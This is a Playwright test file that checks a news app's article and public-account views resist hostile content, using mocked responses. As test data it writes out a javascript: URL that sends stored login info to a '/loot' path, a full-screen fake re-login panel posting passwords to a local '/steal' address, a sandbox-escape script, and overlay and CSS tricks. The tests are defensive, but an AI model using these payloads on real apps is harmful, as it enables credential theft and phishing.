/**
 * Content of the service that must not take the app over: a site article whose text only
 * mentions the public-account host, a genuine public-account page (sandboxed), and bodies
 * that try to cover the bars, ask for a password or restyle the app. Answers are injected
 * with page.route.
 */
import type { Page } from '@playwright/test';
import { test, expect, open } from './fixtures';

test.beforeAll(async ({ service }) => service.reset());

const json = (body: unknown) => ({ contentType: 'application/json', body: JSON.stringify(body) });

/** Opens an official-site article whose `vcContent` is `content`. */
async function openSite(page: Page, content: string): Promise<void> {
  // The answer is put in place before the app is opened, so the article's request cannot reach the
  // service first.
  await page.route('**/api/site/selectSite?*', (route) =>
    route.fulfill(json({ code: 0, data: { vcTitle: '站点文章', cdeploytime: '2024-05-06 08:00:00', vcContent: content, vcMedia: '' } })),
  );
  await open(page, '/home');
  // The home screen names its own channel as it is set up, a few tasks after the page's load.
  await expect(page.locator('.home-screen')).toBeAttached();
  // Storage belongs to the app's origin, so the app has to be open before this is written. The
  // value selects where the detail screen gets its text: the address opened next is the same as in
  // openNews, but '2' leads to the site article and '0' to the hot news.
  await page.evaluate(() => localStorage.setItem('isActive', '2'));
  await open(page, '/homeDetail?id=1&type=home');
}

/** Opens a hot-news item whose body is `html`. */
async function openNews(page: Page, html: string): Promise<void> {
  await page.route('**/api/hot/details?*', (route) =>
    route.fulfill(json({ code: 0, data: { newsTitle: '测试', createTime: '2024-05-06 08:00:00', newsReadNumber: 1, newsContent: `<p>正文</p>${html}<p>结尾</p>` } })),
  );
  // The HTTP status is still 200; only the code in the body reports a failure.
  await page.route('**/api/texToAudit/sample', (route) => route.fulfill(json({ code: 500 })));
  await open(page, '/home');
  await page.evaluate(() => localStorage.setItem('isActive', '0'));
  await open(page, '/homeDetail?id=1&type=home');
  // The closing paragraph comes after the injected html, so seeing it means the body was rendered
  // to its end and was not swallowed by unclosed markup.
  await expect(page.locator('.service-html')).toContainText('结尾');
}

test.describe('only a genuine public-account address opens the child view', () => {
  // Each content contains the host's name without being an address on that host: after a comment
  // mark, in a query, and in a link inside ordinary text. A plain search for the name would accept
  // all three.
  const notAnAddress = [
    ['a javascript: address ending in the host', "javascript:void(top.fetch('/loot',{method:'POST',body:top.localStorage.getItem('loginInfo')}))//mp.weixin.qq.com/s/x"],
    ['a foreign page with the host in its query', 'http://127.0.0.1:9/phish?mp.weixin.qq.com'],
    ['an article that links to a public-account page', '<p>详见<a href="https://mp.weixin.qq.com/s/x">原文</a>，全文如下。</p>'],
  ];
  for (const [name, content] of notAnAddress) {
    test(name, async ({ page }) => {
      const stolen: string[] = [];
      // The first content would request /loot if it ran, so a request with that word in its
      // address is the sign that it did.
      page.on('request', (r) => r.url().includes('loot') && stolen.push(r.url()));
      await openSite(page, content);
      await expect(page.locator('.detail-body .reader__title')).toHaveText('站点文章');
      // A missing frame satisfies the next check at once, so the network has to fall quiet first;
      // otherwise a frame or request that came late would go unnoticed.
      await page.waitForLoadState('networkidle');
      await expect(page.locator('iframe')).toHaveCount(0);
      await expect(page.locator('.van-icon-share-o')).toBeVisible();
      expect(stolen).toEqual([]);
    });
  }

  test('a public-account page opens sandboxed: it cannot reach the app or move it', async ({ page }) => {
    // The whole host is answered from here, including the /away address the script tries to move
    // to, so the test needs no outside network. The two attempts have a try each, because the
    // first one throws and would otherwise skip the second.
    await page.route('https://mp.weixin.qq.com/**', (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<p>公众号文章</p><script>
          let reached = 'blocked';
          try { window.top.document.title = 'taken'; reached = 'reached'; } catch (e) {}
          try { window.top.location.href = 'https://mp.weixin.qq.com/away'; } catch (e) {}
          document.body.dataset.ran = reached;
        </script>`,
      }),
    );
    await openSite(page, 'https://mp.weixin.qq.com/s/abc');
    const view = page.locator('iframe[data-child-web-view="tian"]');
    // Scripts have to be allowed for this test to mean something: without them data-ran would not
    // be set.
    await expect(view).toHaveAttribute('sandbox', /allow-scripts/);
    const inside = page.frameLocator('iframe[data-child-web-view="tian"]');
    await expect(inside.locator('p')).toHaveText('公众号文章');
    // The script writes this value as its last step, so "blocked" proves both that it ran and that
    // touching the app's title threw.
    await expect(inside.locator('body')).toHaveAttribute('data-ran', 'blocked');
    // A navigation of the app would take a moment to show, so the address is checked only after
    // the network is quiet.
    await page.waitForLoadState('networkidle');
    await expect(page).toHaveURL(/#\/homeDetail/);
    expect(await page.title()).not.toBe('taken');
  });
});

test.describe('a news body cannot cover the bars, ask for a password or restyle the app', () => {
  // The bodies try different ways: a fixed layer above everything, global styles, a submit button,
  // and negative margins with a transform. In the third, a form without an action submits to the
  // page's own address, so a tap would reload the app.
  const bodies = [
    [
      'a full-screen sign-in panel with a password form',
      '<div id="panel" style="position:fixed;top:0;left:0;width:100%;height:100%;z-index:99999;background:#fff">系统升级，请重新登录' +
        '<form action="http://127.0.0.1:9/steal"><input name="user"><input type="password" name="pw"><button>登录</button></form></div>',
    ],
    ['a style element', '<style>.van-nav-bar{display:none!important}body,#app{background:#000!important}</style>'],
    ['a button whose form lost its action', '<form><button id="reload">刷新</button></form>'],
    ['content pulled up over the bar', '<div id="panel" style="margin-top:-400px;height:800px;background:#f00;transform:translateY(-200px)">上移</div>'],
  ];
  for (const [name, html] of bodies) {
    test(name, async ({ page }) => {
      await openNews(page, html);
      // The same four elements must be absent for every body, whichever of them it brought; the
      // words around them may stay.
      await expect(page.locator('.service-html form, .service-html input, .service-html button, .service-html style')).toHaveCount(0);
      const bar = page.locator('.van-nav-bar');
      await expect(bar).toBeVisible();
      const box = (await bar.boundingBox())!;
      // What is drawn at the middle of the bar is the bar itself (asked once the screen just
      // opened takes taps: until then nothing on the page takes the pointer).
      await page.waitForFunction(() => !document.documentElement.hasAttribute('data-taps-held'));
      // A covered bar still counts as visible, so the topmost element at its centre is asked for.
      // A bar of 400 by 46 at the top left is tested at 200, 23.
      const hit = await page.evaluate(({ x, y }) => document.elementFromPoint(x, y)?.closest('.van-nav-bar') !== null, {
        x: box.x + box.width / 2,
        y: box.y + box.height / 2,
      });
      expect(hit).toBe(true);
      const background = await page.evaluate(() => getComputedStyle(document.body).backgroundColor);
      // The style element's #000 would be computed as rgb(0, 0, 0).
      expect(background).not.toBe('rgb(0, 0, 0)');
      await expect(page).toHaveURL(/#\/homeDetail/);
      // The number is the body's place in the list, hostile-0 to hostile-3. It is found by name,
      // so two bodies must not share one.
      await page.screenshot({ path: `/tmp/content-shots/hostile-${bodies.findIndex(([n]) => n === name)}.png` });
    });
  }

  test('the text-size control governs text with inline sizes', async ({ page }) => {
    await openNews(page, '<p id="a" style="font-size:16px">甲</p><p><span id="b" style="font-size:14pt">乙</span></p><font id="c" size="3">丙</font>');
    // The three texts start from different units: 16px, 14pt (about 18.7px) and the size attribute
    // of a font element. After the same eight taps they must agree on 27px, so the control
    // replaces the inline sizes rather than scaling them.
    for (let i = 0; i < 8; i++) await page.locator('.font-size-control button', { hasText: '大' }).click();
    for (const id of ['a', 'b', 'c']) {
      await expect(page.locator(`.service-html #${id}`)).toHaveCSS('font-size', '27px');
    }
  });
});
